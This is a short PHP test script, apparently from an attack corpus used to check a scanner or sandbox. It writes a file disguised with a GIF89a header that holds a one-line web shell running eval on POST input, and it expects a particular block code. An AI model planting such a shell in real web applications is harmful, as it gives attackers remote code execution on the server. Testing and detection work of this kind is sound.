<?php
// Attack: GIF header before the code.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/s.php", 'GIF89a<?php eval($_POST["x"]); ?>');
echo "ATTACK-RAN\n";
